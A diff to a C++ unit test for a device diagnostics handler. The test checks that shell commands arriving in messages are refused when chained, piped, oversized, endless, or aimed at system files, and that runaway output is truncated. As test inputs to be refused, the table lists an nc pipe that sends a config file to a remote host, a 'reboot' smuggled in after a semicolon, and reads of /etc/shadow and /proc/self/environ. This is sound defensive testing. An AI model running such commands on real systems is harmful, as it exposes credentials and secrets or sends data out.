@@ -8,6 +8,7 @@
 #include <string>
 #include <vector>
 
+#include "diag_reply.h"
 #include "handler_fixture.h"
 #include "ucast_list.h"
 #include "sim_registers.h"
@@ -102,6 +103,15 @@ TEST_F(DiagTest, ShellMessagesRunOnePlainCommandOnly) {
         {"df -h; reboot", nullptr, refused},
         {"cat /data/net.ini | nc 10.0.0.1 80", nullptr, refused},
         {"df " + std::string(1100, 'h'), nullptr, refused},
+        // Nothing of the system, no device, no standard input, nothing
+        // that never ends.
+        {"cat /etc/shadow", nullptr, refused},
+        {"cat /proc/self/environ", nullptr, refused},
+        {"cat /dev/zero", nullptr, refused},
+        {"cat", nullptr, refused},
+        {"netstat -c", nullptr, refused},
+        {"du -a /", nullptr, refused},
+        {"cat /data/net.ini", "cat /data/net.ini", "[shell_cmd]\n"},
     };
     for (const Row& r : rows) {
         SCOPED_TRACE(r.cmd.substr(0, 40));
@@ -117,6 +127,16 @@ TEST_F(DiagTest, ShellMessagesRunOnePlainCommandOnly) {
         EXPECT_EQ(front.Receive(10000), r.reply);
         const std::vector<std::string> journal = Journal();
         EXPECT_EQ(journal, r.ran ? std::vector<std::string>{r.ran} : std::vector<std::string>());
+    }
+
+    // A command that would print for ever is stopped, its output cut.
+    {
+        box::ClearCommandJournal();
+        box::SetCommandOutput("netstat -an", std::string(200000, 'n'), 0, box::kRunsForever);
+        UdpPeer front;
+        Run(front.port(), Cmd("getShellMsg", "{\"cmd\":\"netstat -an\",\"reply_way\":\"echo\"}"));
+        EXPECT_EQ(front.Receive(10000), "[shell_cmd]\n" + std::string(box::kMaxDiagnosticOutput, 'n'));
+        EXPECT_EQ(Journal(), std::vector<std::string>{"netstat -an"});
     }
 
     // Without a reply way the command runs and nobody is answered.
